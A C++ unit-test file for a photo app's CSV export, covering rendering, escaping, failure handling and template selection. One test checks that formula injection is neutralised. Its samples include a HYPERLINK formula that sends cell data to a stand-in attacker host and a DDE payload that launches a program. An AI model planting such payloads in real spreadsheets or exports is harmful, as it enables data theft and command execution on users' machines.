// The CSV export: the template context, rendering through kainjow's Mustache into the file (read
// back by Python's csv module), the old file kept on every failure, and the sheets.
#include "MetadataExportFixture.h"
#include "tests/support/ZMSheetTestSupport.h"

#include "export/ZMCSVExportSheetViewController.h"
#include "export/ZMExportSavePanel.h"
#include "export/ZMImageCSVExportSheetViewController.h"
#include "export/ZMTemplateManager.h"
#include "ui/ZMNavigationSheetController.h"

#include <QComboBox>
#include <QJsonArray>
#include <QProcess>
#include <QStandardPaths>

using namespace zmsheettest;

namespace {

// An empty `master` or `preview` leaves that path unset instead of storing an empty string, so
// tests can build photos that have no file at all. The context makes the image, and callers never
// delete it.
Image *csvPhoto(ModelFixture &model, const QString &name, const QString &master, const QString &preview = {})
{
    Image *image = model.context->insert<Image>();
    image->setName(name);
    if (!master.isEmpty())
        image->setMasterPath(master);
    if (!preview.isEmpty())
        image->setPreviewPath(preview);
    return image;
}

// Writes a template as `renderTemplate` is given one here: a folder holding `doc.mustache`. It
// returns the folder so that the call can stand directly in an argument or a list. A failed write
// is recorded, but the test goes on.
QString writeTemplate(const QString &folder, const QByteArray &text)
{
    QDir().mkpath(folder);
    EXPECT_TRUE(zmtest::writeFileBytes(folder + "/doc.mustache", text));
    return folder;
}

// Rows as Python's csv module reads them.
QList<QStringList> pythonRows(const QString &path)
{
    QProcess process;
    // With `-c`, `sys.argv[1]` is the first argument after the script, here the path. `newline=''`
    // hands line breaks inside quoted cells to the csv module untouched, and `json.dumps` escapes
    // non-ASCII text, so the output does not depend on the console's encoding.
    process.start("python3", {"-c", "import csv,json,sys\n"
                                    "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                                    "    print(json.dumps(list(csv.reader(f))))",
                              path});
    // A timeout or a Python error gives output that does not parse as JSON, and so an empty list.
    // Callers therefore assert the row count before they index into the rows.
    process.waitForFinished(30000);
    QList<QStringList> rows;
    for (const QJsonValue &row : QJsonDocument::fromJson(process.readAllStandardOutput()).array()) {
        QStringList cells;
        for (const QJsonValue &cell : row.toArray())
            cells.append(cell.toString());
        rows.append(cells);
    }
    return rows;
}

} // namespace

TEST(ZMCSVExport, ContextValuesPathsAndCounts)
{
    ModelFixture model;
    Image *both = csvPhoto(model, "IMG_1", "/photos/My Trip/IMG_1.jpg", "/previews/IMG_1.jpg");
    both->setLatitude(47.5);
    both->setAltitude(12.345678);
    both->setWaterDepth(3.0);
    both->setKeywordStrings({"Beach", "Sunset"});
    both->setLongLabel(QStringLiteral("long"));
    // No master here: `imagePath` has to fall back to the preview, and the master keys have to be
    // missing from the entry.
    Image *previewOnly = csvPhoto(model, "IMG_2", {}, "/previews/IMG_2.jpg");
    previewOnly->setAltitude(12.0);
    QList<Image *> photos = {both, previewOnly};
    // N0 to N5 get a master path, N6 and N7 get no path at all. Of the ten photos, 2 + 6 = 8 have
    // a file, and those are the ones expected both in the count and in the entries.
    for (int i = 0; i < 8; ++i)
        photos.append(csvPhoto(model, QStringLiteral("N%1").arg(i), i < 6 ? QStringLiteral("/p/%1.jpg").arg(i) : QString()));
    int count = 0;
    const QVariantMap root = ZMImageCSVExportSheetViewController::templateContext(photos, vk_timeZoneWithName("UTC"), &count);
    EXPECT_EQ(count, 8);
    const QVariantList entries = root.value("photos").toList();
    ASSERT_EQ(entries.size(), 8);
    // Templates can loop over either name, `photos` or `images`, and get the same entries in the
    // same order.
    EXPECT_EQ(root.value("images").toList(), entries);
    EXPECT_EQ(root.value("localizedProvinceLabel").toString(), "Province / State");
    EXPECT_TRUE(root.value("zemlografVersion").toString().startsWith("Zemlograf "));

    const QVariantMap first = entries[0].toMap();
    EXPECT_EQ(first.value("imagePath").toString(), "/photos/My Trip/IMG_1.jpg");
    EXPECT_EQ(first.value("previewPath").toString(), "/previews/IMG_1.jpg");
    EXPECT_EQ(first.value("imageURL").toString(), "file:///photos/My%20Trip/IMG_1.jpg");
    EXPECT_EQ(first.value("label").toString(), "IMG_1");
    EXPECT_EQ(first.value("title").toString(), "IMG_1");
    EXPECT_EQ(first.value("description").toString(), "long");
    EXPECT_EQ(first.value("keywords").toString(), "Beach,Sunset");
    EXPECT_EQ(first.value("latitude").toString(), "47.50000");
    // Altitude is formatted differently from latitude: 12.345678 is cut to 12.3457 here and 12.0
    // becomes 12.00 below, while a latitude of 47.5 is padded to five decimals.
    EXPECT_EQ(first.value("altitude").toString(), "12.3457");
    EXPECT_EQ(first.value("depth").toString(), "3.00000");
    EXPECT_DOUBLE_EQ(first.value("latitudeValue").toDouble(), 47.5);
    // A value that was never set has no key, neither as text nor as number, even though the
    // latitude beside it is set. A template section on the key can then tell "unset" from zero.
    EXPECT_FALSE(first.contains("longitude"));
    EXPECT_FALSE(first.contains("longitudeValue"));

    const QVariantMap second = entries[1].toMap();
    EXPECT_EQ(second.value("imagePath").toString(), "/previews/IMG_2.jpg");
    EXPECT_EQ(second.value("altitude").toString(), "12.00");
    for (const char *key : {"masterPath", "masterFilename", "masterURL"})
        EXPECT_FALSE(second.contains(QLatin1String(key))) << key;
}

TEST(ZMCSVExport, RenderedFileReadsBackAsCSV)
{
    ModelFixture model;
    QTemporaryDir dir;
    // The values hold what breaks a careless CSV writer: a comma in the name, quotes, `&` and `<`
    // in the label, and a line break with non-ASCII text in the description.
    Image *tricky = csvPhoto(model, "a,b", "/p/a.jpg");
    tricky->setLabel(QStringLiteral("Say \"hi\", then leave & <go>"));
    tricky->setLongLabel(QStringLiteral("Zürich\n東京"));
    tricky->setLatitude(12.345678);
    tricky->setLongitude(-1.0);
    tricky->setAltitude(12.345678);
    // The built-in template: quoted text fields.
    const QString target = dir.filePath("out.csv");
    QString error;
    ASSERT_TRUE(ZMImageCSVExportSheetViewController::renderTemplate(
        ":/CSV Templates/Basic", ZMImageCSVExportSheetViewController::templateContext({tricky}, {}), target, &error))
        << error.toStdString();
    const QByteArray bytes = zmtest::fileBytes(target);
    // Mustache escapes `{{…}}` values for HTML by default, which would turn the label's `&` into
    // `&amp;`. A CSV file needs the plain character.
    EXPECT_FALSE(bytes.contains("&amp;")) << bytes.toStdString();
    EXPECT_FALSE(bytes.startsWith("\n"));
    // The byte checks stand above this so that they still run where Python is missing; the checks
    // from here on need its reader.
    if (QStandardPaths::findExecutable("python3").isEmpty())
        GTEST_SKIP() << "python3 is not installed";
    const QList<QStringList> rows = pythonRows(target);
    // One header and one photo. The description's line break lies inside a quoted cell, so it must
    // not count as a third row.
    ASSERT_EQ(rows.size(), 2) << bytes.toStdString();
    EXPECT_EQ(rows[0].first(), "Name");
    EXPECT_EQ(rows[1][0], "a,b");
    EXPECT_EQ(rows[1][1], QStringLiteral("Say \"hi\", then leave & <go>"));
    EXPECT_EQ(rows[1][3], "12.345678");
    EXPECT_EQ(rows[1][5], "12.3457");
    EXPECT_EQ(rows[1][6], QStringLiteral("Zürich\n東京"));
}

// Texts a spreadsheet would run as formulas: before, a photo named "=HYPERLINK(…)" was written as it
// is, and a spreadsheet opening the file made it a live link (or ran whatever else). Such texts now
// get a leading "'" and show as text; numbers, negative ones included, stay numbers.
TEST(ZMCSVExport, TextsThatWouldRunAsFormulasAreWrittenAsText)
{
    // `formula` is the expected answer. A leading sign alone does not decide it: "-122.4" and
    // "-1.5e-07" are whole numbers and pass, while "-2+3" and a bare "-" do not. An "=" further
    // in, as in "a=b", does no harm.
    const struct
    {
        const char *text;
        bool formula;
    } cases[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")", true},
        {"+1+2", true},
        {"-2+3", true},
        {"-", true},
        {"@SUM(A1:A9)", true},
        {"\tcmd", true},
        {"\rcmd", true},
        {"-122.4", false},
        {"+3", false},
        {"-1.5e-07", false},
        {".5", false},
        {"IMG_1", false},
        {"a=b", false},
        {"", false},
        {"2024-05-01T10:00:00Z", false},
    };
    for (const auto &c : cases)
        EXPECT_EQ(zm_csvCellRunsAsFormula(c.text), c.formula) << c.text;

    ModelFixture model;
    QTemporaryDir dir;
    // Photo i ends up in `rows[i + 1]`, since row 0 is the header. The order of the names
    // therefore fixes the indexes used in the checks below.
    QList<Image *> photos;
    for (const char *name : {"=HYPERLINK(\"http://evil.example/\",\"Open\")", "@SUM(A1:A9)", "-2+3", "\tTab", "IMG_1"})
        photos.append(csvPhoto(model, QString::fromUtf8(name), "/p/a.jpg"));
    photos[0]->setLongLabel(QStringLiteral("+cmd|' /C calc'!A0"));
    // A name is written on one line, so its leading tab goes; a description keeps it.
    photos[3]->setLongLabel(QStringLiteral("\tTab"));
    // A negative longitude and altitude start with "-" like a formula does, but have to reach the
    // file without a "'" in front.
    photos[0]->setLatitude(37.8);
    photos[0]->setLongitude(-122.4);
    photos[0]->setAltitude(-5.0);
    const QString target = dir.filePath("out.csv");
    QString error;
    ASSERT_TRUE(ZMImageCSVExportSheetViewController::renderTemplate(
        ":/CSV Templates/Basic", ZMImageCSVExportSheetViewController::templateContext(photos, {}), target, &error))
        << error.toStdString();
    const QByteArray bytes = zmtest::fileBytes(target);
    // The numbers as they were, unquoted.
    EXPECT_TRUE(bytes.contains(",37.80000,-122.40000,-5.00,")) << bytes.toStdString();
    if (QStandardPaths::findExecutable("python3").isEmpty())
        GTEST_SKIP() << "python3 is not installed";
    const QList<QStringList> rows = pythonRows(target);
    ASSERT_EQ(rows.size(), 6) << bytes.toStdString();
    EXPECT_EQ(rows[1][0], "'=HYPERLINK(\"http://evil.example/\",\"Open\")");
    EXPECT_EQ(rows[1][6], "'+cmd|' /C calc'!A0");
    EXPECT_EQ(rows[1][4], "-122.40000");
    EXPECT_EQ(rows[2][0], "'@SUM(A1:A9)");
    EXPECT_EQ(rows[3][0], "'-2+3");
    EXPECT_EQ(rows[4][0], "Tab");
    EXPECT_EQ(rows[4][6], "'\tTab");
    EXPECT_EQ(rows[5][0], "IMG_1");
}

TEST(ZMCSVExport, LeadingLineBreaksGoAndFailuresKeepTheOldFile)
{
    QTemporaryDir dir;
    const QString target = dir.filePath("out.csv");
    // Three line breaks lead the text. They have to go, while the blank line between "first" and
    // "second" and the one at the end stay.
    const QString plain = writeTemplate(dir.filePath("plain"), "\n\n\nfirst\n\nsecond {{zemlografVersion}}\n");
    QString error;
    ASSERT_TRUE(ZMImageCSVExportSheetViewController::renderTemplate(plain, {{"zemlografVersion", "v"}}, target, &error));
    EXPECT_EQ(zmtest::fileBytes(target), QByteArray("first\n\nsecond v\n"));

    // Before: the file was replaced in place; a failure left it empty or half written.
    ASSERT_TRUE(zmtest::writeFileBytes(target, "old"));
    // Two ways to fail before there is anything to write: a section that is never closed, and a
    // folder without a template. `error` is cleared each round, so a message left by the first
    // cannot pass for the second.
    for (const QString &folder : {writeTemplate(dir.filePath("broken"), "{{#photos}}never closed"), dir.filePath("missing")}) {
        error.clear();
        EXPECT_FALSE(ZMImageCSVExportSheetViewController::renderTemplate(folder, {}, target, &error)) << folder.toStdString();
        EXPECT_FALSE(error.isEmpty());
        EXPECT_EQ(zmtest::fileBytes(target), QByteArray("old"));
    }
    // Before: a folder that cannot be written gave "No such file or directory" or "Permission
    // denied" without the file.
    const QString gone = dir.filePath("gone & [x]");
    error.clear();
    EXPECT_FALSE(ZMImageCSVExportSheetViewController::renderTemplate(plain, {}, gone + "/trip.csv", &error));
    EXPECT_EQ(error, QStringLiteral("\u201c%1/trip.csv\u201d could not be written: The folder \u201c%1\u201d does not exist.").arg(gone));
    TmpfsMount volume(dir.filePath("full"), "size=64k");
    if (!volume.mounted)
        GTEST_SKIP() << "tmpfs mount refused: " << volume.reason.toStdString();
    // The order matters: the old file is written while the volume still has room, then the rest is
    // filled. The 200000-byte template goes into `dir`, outside the 64k volume, so that only the
    // export runs out of space.
    const QString old = volume.path + "/old.csv";
    ASSERT_TRUE(zmtest::writeFileBytes(old, "old"));
    volume.fill();
    const QString big = writeTemplate(dir.filePath("big"), QByteArray(200000, 'y'));
    EXPECT_FALSE(ZMImageCSVExportSheetViewController::renderTemplate(big, {}, old, &error));
    EXPECT_EQ(zmtest::fileBytes(old), QByteArray("old"));
}

TEST(ZMCSVExport, BundlePathsAndTheSheets)
{
    // Built-in templates are stored with `$APP_BUNDLE` in place of the resource prefix ":", and
    // resolving turns that back. Other paths, such as "/home/a/t", resolve to themselves.
    EXPECT_EQ(ZMCSVExportSheetViewController::storedTemplatePath(":/CSV Templates/Basic"), "$APP_BUNDLE/CSV Templates/Basic");
    EXPECT_EQ(ZMCSVExportSheetViewController::resolvedTemplatePath("$APP_BUNDLE/CSV Templates/Basic"), ":/CSV Templates/Basic");
    EXPECT_EQ(ZMCSVExportSheetViewController::resolvedTemplatePath("/home/a/t"), "/home/a/t");

    Project project;
    QTemporaryDir dir;
    Image *image = project.model.context->insert<Image>();
    image->setName(QStringLiteral("IMG.jpg"));
    image->setMasterPath(QStringLiteral("/p/IMG.jpg"));
    image->setLatitude(1.5);
    // Set before the page is made, as the page's selection is checked against this stored path
    // before the sheet is even shown.
    DefaultsScope defaults({{"csveTemplatePath", "$APP_BUNDLE/CSV Templates/Places"}});
    const QString target = dir.filePath("photos.csv");
    // Answers the save dialog at once with `target`. The chooser holds references to locals of
    // this test, so it is taken out again after the export.
    ZMExportSavePanel::setChooser([&](QWidget *, const QStringList &, std::function<void(QString)> done) { done(target); });
    auto *page = new ZMCSVExportSheetViewController;
    page->setImagesProvider([&](bool) { return QList<Image *>{image}; });
    ASSERT_TRUE(page->selectedTemplate());
    EXPECT_EQ(page->selectedTemplate()->filePath(), ":/CSV Templates/Places");
    // The `QPointer` turns null when the sheet is destroyed, which is how the test notices that
    // the export has ended. `code` starts at -1 so that a handler that was never called differs
    // from the expected 1.
    QPointer<ZMNavigationSheetController> sheet = new ZMNavigationSheetController(project.sheetContext(), page);
    int code = -1;
    sheet->beginSheetWithCompletionHandler([&](ZMSheetController *, int c) { code = c; });
    ASSERT_TRUE(waitFor([&] { return page->isVisible(); }));
    EXPECT_EQ(page->headerMessage(), "Export 1 photo to CSV");
    saveScreenshot(sheet->window(), QStringLiteral("csv-export-settings"));
    page->okSheet();
    ASSERT_TRUE(waitFor([&] { return sheet.isNull(); }, 30000));
    ZMExportSavePanel::setChooser({});
    EXPECT_EQ(code, 1);
    EXPECT_TRUE(zmtest::fileBytes(target).contains("\"IMG.jpg\",\"\",1.50000,")) << zmtest::fileBytes(target).toStdString();
    EXPECT_EQ(UserDefaults::standard()->stringForKey("csveTemplatePath"), "$APP_BUNDLE/CSV Templates/Places");
}

TEST(ZMCSVExport, TheTemplateChoiceFollowsTheStore)
{
    ZMCSVTemplateManager *store = ZMCSVTemplateManager::sharedTemplateManager();
    // The template goes into the shared store's own folder, so the test has to remove it and
    // "Another" again before it ends. The store is reloaded before the page is made, so that
    // "Mine" can be found as the stored choice.
    const QString mine = writeTemplate(store->templatesDirectory() + "/Mine", "{{name}}\n");
    const QString another = store->templatesDirectory() + "/Another";
    store->loadTemplateItems();
    DefaultsScope defaults({{"csveTemplatePath", mine}});
    auto page = std::make_unique<ZMCSVExportSheetViewController>();
    // Builds the view without showing a sheet; the pop-up is looked up by object name right after
    // it.
    page->loadViewIfNeeded();
    auto *popUp = page->findChild<QComboBox *>("templatePopUpButton");
    ASSERT_TRUE(popUp);
    ASSERT_TRUE(page->selectedTemplate());
    EXPECT_EQ(page->selectedTemplate()->filePath(), mine);
    EXPECT_EQ(popUp->currentText(), "Mine");

    // Another template appears: the choice stays.
    writeTemplate(another, "{{name}}\n");
    store->loadTemplateItems();
    // Two built-in templates plus "Mine" and "Another" make four. The pop-up may follow the store
    // with a delay, so the test waits for the count before it checks the choice.
    ASSERT_TRUE(waitFor([&] { return popUp->count() == 4; }));
    EXPECT_EQ(page->selectedTemplate()->filePath(), mine);
    EXPECT_EQ(popUp->currentText(), "Mine");

    // The chosen template goes: the first one is chosen.
    QDir(mine).removeRecursively();
    store->loadTemplateItems();
    ASSERT_TRUE(waitFor([&] { return popUp->count() == 3; }));
    // Removing the chosen template must not leave the page without a choice: it falls back to
    // index 0, "Basic", and can still be confirmed.
    EXPECT_EQ(page->selectedTemplate()->name(), "Basic");
    EXPECT_EQ(popUp->currentIndex(), 0);
    EXPECT_TRUE(page->canConfirm());

    // A page that is gone no longer listens.
    page.reset();
    QDir(another).removeRecursively();
    store->loadTemplateItems();
    settle(100);
    EXPECT_EQ(store->templates().value().size(), 2);
}
